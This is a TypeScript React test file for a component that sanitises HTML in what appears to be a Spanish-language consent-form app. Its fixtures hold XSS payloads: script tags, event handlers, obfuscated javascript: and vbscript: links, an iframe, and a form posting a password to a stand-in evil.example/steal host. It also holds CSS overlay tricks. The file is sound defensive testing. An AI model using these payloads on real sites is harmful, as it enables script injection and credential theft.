import { render, screen } from '@testing-library/react';
import { installBrowserDomForTests } from '../../../testing/browser_dom';
import { HtmlComponent } from './html_component';
import { createHtmlSanitizer } from './html_sanitizer';

let restoreDom: () => void = () => {};
beforeAll(() => {
  restoreDom = installBrowserDomForTests();
});
afterAll(() => restoreDom());

const hostile = `
  <h1>Consentimiento informado</h1>
  <p onclick="steal()">Paciente: <b>Ana Mora</b></p>
  <script>alert('script')</script>
  <img src="x" onerror="alert('img')">
  <img src="data:image/png;base64,iVBORw0KGgo=" alt="firma">
  <a href="javascript:alert('js')">js</a>
  <a href=" JaVaScRiPt:alert('mixed')">mixed</a>
  <a href="java&#x09;script:alert('tab')">tab</a>
  <a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>
  <a href="vbscript:msgbox(1)">vb</a>
  <a href="https://norva.example/terms" target="_self">terms</a>
  <a href="mailto:soporte@norva.example">mail</a>
  <a href="tel:+50622223333">phone</a>
  <svg onload="alert('svg')"><a xlink:href="javascript:alert('svg-link')"><circle r="4"></circle></a></svg>
  <iframe src="https://evil.example"></iframe>
  <style>body { display: none }</style>
  <form action="javascript:alert('form')"><button formaction="javascript:alert('btn')">go</button></form>
  <div style="color: red" onmouseover="alert('hover')">estilo</div>
`;

function everyElement(root: ParentNode): Element[] {
  return [...root.querySelectorAll('*')];
}

describe('HtmlComponent', () => {
  it('renders the document without any script, handler, frame or style sheet', () => {
    render(<HtmlComponent html={hostile} />);
    const view = screen.getByTestId('html-component');
    expect(view.querySelector('h1')).toHaveTextContent('Consentimiento informado');
    expect(view).toHaveTextContent('Paciente: Ana Mora');
    expect(view.querySelectorAll('script, iframe, style, object, embed')).toHaveLength(0);
    for (const element of everyElement(view)) {
      const handlers = element.getAttributeNames().filter((name) => name.toLowerCase().startsWith('on'));
      expect(handlers, element.outerHTML).toEqual([]);
    }
    expect(view.querySelector('div[style]')).toHaveTextContent('estilo');
  });

  it('keeps only web, e-mail and telephone links, and opens them apart from the app', () => {
    render(<HtmlComponent html={hostile} />);
    const view = screen.getByTestId('html-component');
    const links = everyElement(view).filter(
      (element) => element.hasAttribute('href') || element.hasAttribute('xlink:href'),
    );
    expect(links.map((link) => link.getAttribute('href'))).toEqual([
      'https://norva.example/terms',
      'mailto:soporte@norva.example',
      'tel:+50622223333',
    ]);
    for (const link of links) {
      expect(link).toHaveAttribute('target', '_blank');
      expect(link).toHaveAttribute('rel', 'noopener noreferrer');
    }
    for (const text of ['js', 'mixed', 'tab', 'data', 'vb']) {
      expect(screen.getByText(text)).not.toHaveAttribute('href');
    }
    for (const element of everyElement(view)) {
      for (const name of ['action', 'formaction', 'src']) {
        expect(element.getAttribute(name) ?? '', element.outerHTML).not.toMatch(/script:/i);
      }
    }
  });

  it('keeps embedded pictures such as a drawn signature', () => {
    render(<HtmlComponent html={hostile} />);
    expect(screen.getByAltText('firma')).toHaveAttribute('src', 'data:image/png;base64,iVBORw0KGgo=');
  });

  it('removes forms and form controls, keeping the text around them', () => {
    render(
      <HtmlComponent
        html={`<p>Antes</p><form action="https://evil.example/steal" method="post"><label>Clave <input name="password" autofocus></label>
          <select><option>a</option></select><textarea>t</textarea><button formaction="https://evil.example">Enviar</button>
          <fieldset><legend>Grupo</legend></fieldset></form><p form="x">Después</p>`}
      />,
    );
    const view = screen.getByTestId('html-component');
    expect(
      view.querySelectorAll('form, input, button, select, option, textarea, fieldset, legend'),
    ).toHaveLength(0);
    expect(view).toHaveTextContent('Antes');
    expect(view).toHaveTextContent('Después');
    expect(view.querySelector('[form], [action], [formaction], [autofocus]')).toBeNull();
  });

  it.each([
    [
      'position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999',
      'width: 100%;height: 100%',
    ],
    ['position:absolute;inset:0', ''],
    ['POSITION: STICKY; color: red', 'color: red'],
    ['-webkit-transform: translateY(-200px); transform: translate(0, -80px); color: blue', 'color: blue'],
    ['margin-top: -300px; margin-left: 8px', 'margin-left: 8px'],
    ['float: right; clip-path: circle(50%); padding: 4px', 'padding: 4px'],
    ['pos/**/ition: fixed; color: red', 'color: red'],
    ['color: red; background: url("a;b.png")', 'color: red;background: url("a;b.png")'],
  ])('a style that places content over the app loses those declarations: %s', (style, kept) => {
    render(<HtmlComponent html={`<div style='${style}'>capa</div>`} />);
    const layer = screen.getByText('capa');
    expect(layer.getAttribute('style') ?? '').toBe(kept);
  });

  it("keeps the signed document's own sizes of its signature", () => {
    render(
      <HtmlComponent
        html={
          '<p>Firma:</p><img alt="firma" src="data:image/png;base64,iVBORw0KGgo=" style="width:325px;height:100px">'
        }
      />,
    );
    const signature = screen.getByAltText('firma');
    expect(signature.getAttribute('style')).toBe('width:325px;height:100px');
    expect(signature).toHaveAttribute('src', 'data:image/png;base64,iVBORw0KGgo=');
  });

  it('sanitises each new text it is given', () => {
    const { rerender } = render(<HtmlComponent html="<p>primera</p>" />);
    rerender(<HtmlComponent html={'<p>segunda</p><img src=x onerror="alert(1)">'} />);
    const view = screen.getByTestId('html-component');
    expect(view).toHaveTextContent('segunda');
    expect(view.querySelector('img')).not.toHaveAttribute('onerror');
  });

  it('has a sanitizer that passes its own check in a working DOM', () => {
    expect(createHtmlSanitizer(window)).not.toBeNull();
  });
});
